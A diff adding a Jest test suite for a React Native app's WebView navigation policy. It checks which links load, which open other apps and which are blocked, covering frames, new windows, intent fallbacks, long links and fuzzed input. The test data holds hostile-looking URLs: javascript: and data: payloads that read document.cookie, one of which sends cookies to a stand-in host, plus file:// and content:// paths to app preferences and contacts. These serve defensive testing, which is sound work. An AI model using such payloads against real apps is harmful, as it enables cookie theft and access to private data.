@@ -1,0 +1,390 @@
+import { render } from '@testing-library/react-native';
+import { WebBrowserResultType } from 'expo-web-browser';
+import * as fc from 'fast-check';
+
+import { SITE_ORIGIN } from '../config/site_urls';
+import { browserCommands, browserRenderCount, navigationAnswers } from '../test_support/native_browser';
+import {
+  REQUEST_SHAPES,
+  downloadFile,
+  openWindow,
+  requestNavigation,
+  type RequestFrame,
+  type RequestShape,
+} from '../test_support/navigation_requests';
+import { launchedLinks, openedInBrowserTab, openedInOtherApp, otherAppsRefuse } from '../test_support/url_launcher';
+import { LONGEST_LAUNCHED_LINK } from './navigation_handlers';
+import { NAVIGATION_POLICY, linkKind, type RequestSource } from './navigation_policy';
+import * as routedLinks from './routed_links';
+import { buildPlatformWebView } from './webview_helper_mobile';
+
+const HOME = `${SITE_ORIGIN}/`;
+
+function build() {
+  render(
+    buildPlatformWebView({
+      initialUrl: HOME,
+      onControllerCreated: () => undefined,
+      onPageFinished: () => undefined,
+      onPageStarted: () => undefined,
+      onProgress: () => undefined,
+      onError: () => undefined,
+    }),
+  );
+  // The first page is asked for before the view exists: only later loads are commands.
+  browserCommands.loadUrl.mockClear();
+}
+
+const flushPromises = () => new Promise<void>((resolve) => setImmediate(resolve));
+const loadCommands = () => browserCommands.loadUrl.mock.calls.map(([, url]) => url);
+
+let log: jest.SpyInstance;
+beforeEach(() => {
+  log = jest.spyOn(console, 'log').mockImplementation(() => undefined);
+});
+afterEach(() => log.mockRestore());
+
+// One URL of each kind, some of them in more than one form.
+const SITE = 'https://tervalo.com/services';
+const SITE_IN_CAPITALS = 'HTTPS://TERVALO.COM/offers';
+const WEB = 'https://example.org/promo';
+const TEL = 'tel:+33600000000';
+const WHATSAPP = 'https://wa.me/33600000000?text=Bonjour';
+const MARKET = 'market://details?id=com.example.ad';
+const WHATSAPP_SEND = 'whatsapp://send?text=Gagnez%20un%20iPhone';
+const INTENT = 'intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;end';
+const BLANK = 'about:blank';
+const SRCDOC = 'about:srcdoc';
+const DATA = 'data:text/html,<script>alert(document.cookie)</script>';
+const BLOB = 'blob:https://tervalo.com/5f1c';
+const SCRIPT = 'javascript:alert(document.cookie)';
+const FILE = 'file:///data/data/com.tervalo.app/shared_prefs/prefs.xml';
+const CONTENT = 'content://com.android.contacts/contacts';
+const NO_SCHEME = '//example.org/x';
+const LEADING_SPACE = ' https://tervalo.com/';
+
+/** What the user gets from a request of the page or of a frame. */
+type Outcome =
+  | { loads: true }
+  | { loads: false; launched: string[] }
+  | { loads: false; stoppedWithLog: true };
+
+const loads: Outcome = { loads: true };
+const launches = (...launched: string[]): Outcome => ({ loads: false, launched });
+const stops: Outcome = { loads: false, stoppedWithLog: true };
+
+// [frame, url, tapped, outcome]: the answers that only the site's own pages open things.
+const REQUEST_ROWS: [RequestFrame, string, boolean, Outcome][] = [
+  ['mainFrame', SITE, false, loads],
+  ['mainFrame', SITE_IN_CAPITALS, true, loads],
+  ['mainFrame', WEB, false, loads],
+  ['mainFrame', WEB, true, loads],
+  ['mainFrame', TEL, false, launches(`other app: ${TEL}`)],
+  ['mainFrame', WHATSAPP, true, launches('other app: whatsapp://send?phone=33600000000')],
+  ['mainFrame', MARKET, true, launches(`other app: ${MARKET}`)],
+  ['mainFrame', MARKET, false, stops],
+  ['mainFrame', INTENT, false, stops],
+  ['mainFrame', BLANK, false, loads],
+  ['mainFrame', SRCDOC, true, stops],
+  ['mainFrame', DATA, true, stops],
+  ['mainFrame', BLOB, false, stops],
+  ['mainFrame', SCRIPT, true, stops],
+  ['mainFrame', FILE, true, stops],
+  ['mainFrame', CONTENT, false, stops],
+  ['mainFrame', NO_SCHEME, true, stops],
+  ['mainFrame', LEADING_SPACE, false, stops],
+  ['frame', SITE, false, loads],
+  ['frame', WEB, false, loads],
+  ['frame', WEB, true, loads],
+  ['frame', TEL, true, launches(`other app: ${TEL}`)],
+  ['frame', TEL, false, stops],
+  ['frame', WHATSAPP, false, stops],
+  ['frame', MARKET, true, launches(`other app: ${MARKET}`)],
+  ['frame', MARKET, false, stops],
+  ['frame', WHATSAPP_SEND, false, stops],
+  ['frame', INTENT, false, stops],
+  ['frame', BLANK, false, loads],
+  ['frame', SRCDOC, false, loads],
+  ['frame', DATA, false, loads],
+  ['frame', BLOB, true, loads],
+  ['frame', SCRIPT, true, stops],
+  ['frame', FILE, false, stops],
+  ['frame', CONTENT, true, stops],
+  ['frame', NO_SCHEME, false, stops],
+];
+
+const cases = REQUEST_SHAPES.flatMap((shape) => REQUEST_ROWS.map((row) => [shape, ...row] as const));
+
+describe('navigation requests of the page and its frames', () => {
+  it.each(cases)('%s: %s asks for %s (tapped: %s)', async (shape, frame, url, tapped, outcome) => {
+    build();
+
+    const answer = requestNavigation(shape, frame, url, tapped);
+    await flushPromises();
+
+    // Android's fallback event cannot load a page inside a frame: the library would put it in the
+    // main frame, so the app says no.
+    expect(answer).toBe(outcome.loads && !(shape === 'android fallback' && frame === 'frame'));
+    expect(launchedLinks()).toEqual('launched' in outcome ? outcome.launched : []);
+    expect(log).toHaveBeenCalledTimes('stoppedWithLog' in outcome ? 1 : 0);
+    if (!outcome.loads) expect(loadCommands()).toEqual([]);
+  });
+
+  it.each(REQUEST_SHAPES)('%s: lets only the first about:blank into the main frame', (shape) => {
+    build();
+
+    expect(requestNavigation(shape, 'mainFrame', BLANK, false)).toBe(true);
+    expect(requestNavigation(shape, 'mainFrame', SITE, true)).toBe(true);
+    expect(requestNavigation(shape, 'mainFrame', BLANK, true)).toBe(false);
+  });
+
+  it('treats a request that names no frame as a frame\'s', async () => {
+    build();
+
+    // Android's blocking path without our patch: no isTopFrame, no hasGesture.
+    const answer = requestNavigation('android', 'frame', MARKET, false);
+    await flushPromises();
+
+    expect(answer).toBe(false);
+    expect(openedInOtherApp).not.toHaveBeenCalled();
+  });
+
+  it('never renders the browser again for its requests and windows', async () => {
+    build();
+
+    requestNavigation('android', 'mainFrame', TEL, true);
+    requestNavigation('ios', 'frame', MARKET, false);
+    openWindow(SITE);
+    openWindow(WEB);
+    await flushPromises();
+
+    expect(browserRenderCount()).toBe(1);
+  });
+});
+
+/** What becomes of a new window. */
+type WindowOutcome = { loadedInPortal: string[]; launched: string[]; logged: boolean };
+
+const inPortal = (url: string): WindowOutcome => ({ loadedInPortal: [url], launched: [], logged: false });
+const launched = (line: string): WindowOutcome => ({ loadedInPortal: [], launched: [line], logged: false });
+const dropped: WindowOutcome = { loadedInPortal: [], launched: [], logged: true };
+
+const WINDOW_ROWS: [string, WindowOutcome][] = [
+  [SITE, inPortal(SITE)],
+  [SITE_IN_CAPITALS, inPortal(SITE_IN_CAPITALS)],
+  [WEB, launched(`browser tab: ${WEB}`)],
+  ['http://tervalo.com/services', launched('browser tab: http://tervalo.com/services')],
+  ['https://tervalo.com.example.org/', launched('browser tab: https://tervalo.com.example.org/')],
+  ['https://tervalo.com@example.org/', launched('browser tab: https://tervalo.com@example.org/')],
+  [TEL, launched(`other app: ${TEL}`)],
+  [WHATSAPP, launched('other app: whatsapp://send?phone=33600000000')],
+  [MARKET, launched(`other app: ${MARKET}`)],
+  [BLANK, dropped],
+  [SRCDOC, dropped],
+  [DATA, dropped],
+  [BLOB, dropped],
+  [SCRIPT, dropped],
+  ['JavaScript:fetch("https://example.org/?c="+document.cookie)', dropped],
+  [FILE, dropped],
+  [CONTENT, dropped],
+  [NO_SCHEME, dropped],
+];
+
+describe('new windows', () => {
+  it.each(WINDOW_ROWS)('%s', async (url, outcome) => {
+    build();
+
+    openWindow(url);
+    await flushPromises();
+
+    expect(loadCommands()).toEqual(outcome.loadedInPortal);
+    expect(launchedLinks()).toEqual(outcome.launched);
+    expect(log).toHaveBeenCalledTimes(outcome.logged ? 1 : 0);
+  });
+});
+
+describe("an intent: link's web fallback", () => {
+  const intentFalling = (fallback: string) =>
+    `intent://details?id=com.tervalo#Intent;scheme=market;S.browser_fallback_url=${encodeURIComponent(fallback)};end`;
+
+  it.each([
+    ['a page of the site loads in the portal', 'https://tervalo.com/app?ref=intent', ['https://tervalo.com/app?ref=intent'], []],
+    ['another web page opens in a browser tab', WEB, [], [`browser tab: ${WEB}`]],
+    ['a WhatsApp web link opens in a browser tab', 'https://wa.me/33600000000', [], ['browser tab: https://wa.me/33600000000']],
+    ['a script is never loaded', SCRIPT, [], []],
+    ['a document made up by the link is never loaded', DATA, [], []],
+  ])('%s', async (_case, fallback, loaded, tabs) => {
+    build();
+    otherAppsRefuse(new Error('No Activity found'));
+
+    requestNavigation('android', 'mainFrame', intentFalling(fallback), true);
+    await flushPromises();
+
+    expect(loadCommands()).toEqual(loaded);
+    expect(launchedLinks().slice(1)).toEqual(tabs);
+  });
+});
+
+describe('long links', () => {
+  const MEGABYTE = 1024 * 1024;
+  const long = (start: string, length = MEGABYTE) => start + 'a'.repeat(length - start.length);
+
+  // Records, in order, the answer, every parse of a long text and every launch.
+  let steps: string[];
+  const RealURL = URL;
+  beforeEach(() => {
+    steps = [];
+    navigationAnswers.mockImplementation(() => steps.push('answer'));
+    openedInOtherApp.mockImplementation(async () => steps.push('launch') > 0);
+    global.URL = new Proxy(RealURL, {
+      construct(target, args: ConstructorParameters<typeof URL>) {
+        if (String(args[0]).length > 1000) steps.push('parse');
+        return new target(...args);
+      },
+    });
+  });
+  afterEach(() => {
+    global.URL = RealURL;
+  });
+
+  it.each<[RequestSource & RequestFrame, string, boolean, boolean]>([
+    ['mainFrame', long('https://tervalo.com/?q='), false, true],
+    ['mainFrame', long('https://example.org/?q='), true, true],
+    ['mainFrame', long('https://wa.me/33600000000?text='), true, false],
+    ['mainFrame', long('tel:+33600000000;ext='), true, false],
+    ['mainFrame', long('intent://scan/#Intent;S.x='), true, false],
+    ['mainFrame', long('data:text/html,'), true, false],
+    ['frame', long('data:text/html,'), false, true],
+    ['frame', long('market://details?id='), true, false],
+  ])('%s: a megabyte link (%#) is answered before anything parses it, and never launched', async (frame, url, tapped, answer) => {
+    build();
+
+    expect(requestNavigation('android', frame, url, tapped)).toBe(answer);
+    await flushPromises();
+
+    expect(steps).toEqual(['answer']);
+    if (!answer) expect(log.mock.calls[0][0]).toMatch(/^Not (launched|opened)/);
+  });
+
+  it('launches a link of 8 KB, after the answer', async () => {
+    build();
+    const parse = jest.spyOn(routedLinks, 'appLinkFor');
+    const url = long('https://wa.me/33600000000?text=', LONGEST_LAUNCHED_LINK);
+
+    requestNavigation('ios', 'mainFrame', url, true);
+    expect(parse).not.toHaveBeenCalled();
+    await flushPromises();
+
+    expect(steps).toEqual(['answer', 'parse', 'launch']);
+    expect(launchedLinks()).toEqual(['other app: whatsapp://send?phone=33600000000']);
+  });
+
+  it('launches nothing longer than 8 KB, and logs it', async () => {
+    build();
+
+    requestNavigation('ios', 'mainFrame', long('tel:+33600000000;ext=', LONGEST_LAUNCHED_LINK + 1), true);
+    openWindow(long('https://example.org/?q=', LONGEST_LAUNCHED_LINK + 1));
+    await flushPromises();
+
+    expect(launchedLinks()).toEqual([]);
+    // The window is followed at once; the request once it has been answered. Each line quotes
+    // only the link's start.
+    expect(log.mock.calls.map(([line]) => line)).toEqual([
+      expect.stringMatching(/^Not launched, link of 8193 characters: https:\/\/example\.org\/\?q=a{177}…$/),
+      expect.stringMatching(/^Not launched, link of 8193 characters: tel:\+33600000000;ext=a{179}…$/),
+    ]);
+  });
+});
+
+describe('downloads on iOS', () => {
+  it.each([
+    ['https://tervalo.com/invoices/42.pdf', ['browser tab: https://tervalo.com/invoices/42.pdf']],
+    [SCRIPT, []],
+    [DATA, []],
+  ])('%s', async (url, tabs) => {
+    build();
+
+    downloadFile(url);
+    await flushPromises();
+
+    expect(launchedLinks()).toEqual(tabs);
+  });
+});
+
+describe('the policy table', () => {
+  it('has a row above for every answer it holds', () => {
+    const walked = [
+      ...REQUEST_ROWS.map(([frame, url, tapped]) => ({ source: frame, kind: linkKind(url), tapped })),
+      // Windows open only on a tap.
+      ...WINDOW_ROWS.map(([url]) => ({ source: 'newWindow', kind: linkKind(url), tapped: true })),
+    ];
+
+    const unwalked = Object.entries(NAVIGATION_POLICY).flatMap(([source, byKind]) =>
+      Object.entries(byKind).flatMap(([kind, { withGesture, withoutGesture }]) => {
+        // A cell whose answer does not depend on the tap needs one row, either way.
+        const needed = source === 'newWindow' ? [true] : withGesture === withoutGesture ? [undefined] : [true, false];
+        return needed
+          .filter((tapped) => !walked.some((row) => row.source === source && row.kind === kind && (tapped ?? row.tapped) === row.tapped))
+          .map((tapped) => `${source} ${kind} ${tapped ?? 'either way'}`);
+      }),
+    );
+    expect(unwalked).toEqual([]);
+  });
+});
+
+describe('whatever a page asks for', () => {
+  const sources = fc.constantFrom<[RequestShape, RequestFrame] | 'newWindow'>(
+    ['android', 'mainFrame'],
+    ['android', 'frame'],
+    ['android fallback', 'mainFrame'],
+    ['android fallback', 'frame'],
+    ['ios', 'mainFrame'],
+    ['ios', 'frame'],
+    'newWindow',
+  );
+  const linkParts = fc.tuple(
+    fc.constantFrom('javascript:', 'JavaScript:', ' javascript:', 'java\tscript:', 'data:', 'blob:', 'about:', 'tel:', 'market://', 'intent://x#Intent;S.browser_fallback_url=', 'https://tervalo.com', 'https://wa.me/', 'file:'),
+    fc.string(),
+    fc.constantFrom('', ';end', encodeURIComponent('javascript:alert(1)') + ';end', encodeURIComponent(HOME) + ';end'),
+  );
+  const anyLink = fc.oneof(
+    fc.string({ unit: 'binary' }),
+    fc.webUrl({ withQueryParameters: true, withFragments: true }),
+    { weight: 3, arbitrary: linkParts.map(([start, middle, end]) => start + middle + end) },
+  );
+
+  // A load command's URL, read as the browser reads it.
+  const loadedScheme = (url: string) => {
+    try {
+      return new URL(url).protocol;
+    } catch {
+      return 'unparsable';
+    }
+  };
+
+  it('launches nothing from a frame without a tap, loads only the site from a window, and never a script', async () => {
+    build();
+
+    await fc.assert(
+      fc.asyncProperty(sources, fc.boolean(), anyLink, fc.boolean(), async (source, tapped, url, appsRefuse) => {
+        browserCommands.loadUrl.mockClear();
+        openedInOtherApp.mockReset().mockResolvedValue(true);
+        openedInBrowserTab.mockReset().mockResolvedValue({ type: WebBrowserResultType.OPENED });
+        if (appsRefuse) openedInOtherApp.mockRejectedValue(new Error('No Activity found'));
+
+        let answer = false;
+        if (source === 'newWindow') openWindow(url);
+        else answer = requestNavigation(source[0], source[1], url, tapped);
+        await flushPromises();
+
+        if (source !== 'newWindow' && source[1] === 'frame' && !tapped) expect(launchedLinks()).toEqual([]);
+        if (source === 'newWindow') {
+          for (const loaded of loadCommands()) expect(new URL(loaded).origin).toBe(SITE_ORIGIN);
+        }
+        // A yes loads the URL too, in the frame that asked.
+        for (const loaded of answer ? [url, ...loadCommands()] : loadCommands()) expect(loadedScheme(loaded)).not.toBe('javascript:');
+      }),
+      { numRuns: 500 },
+    );
+  });
+});
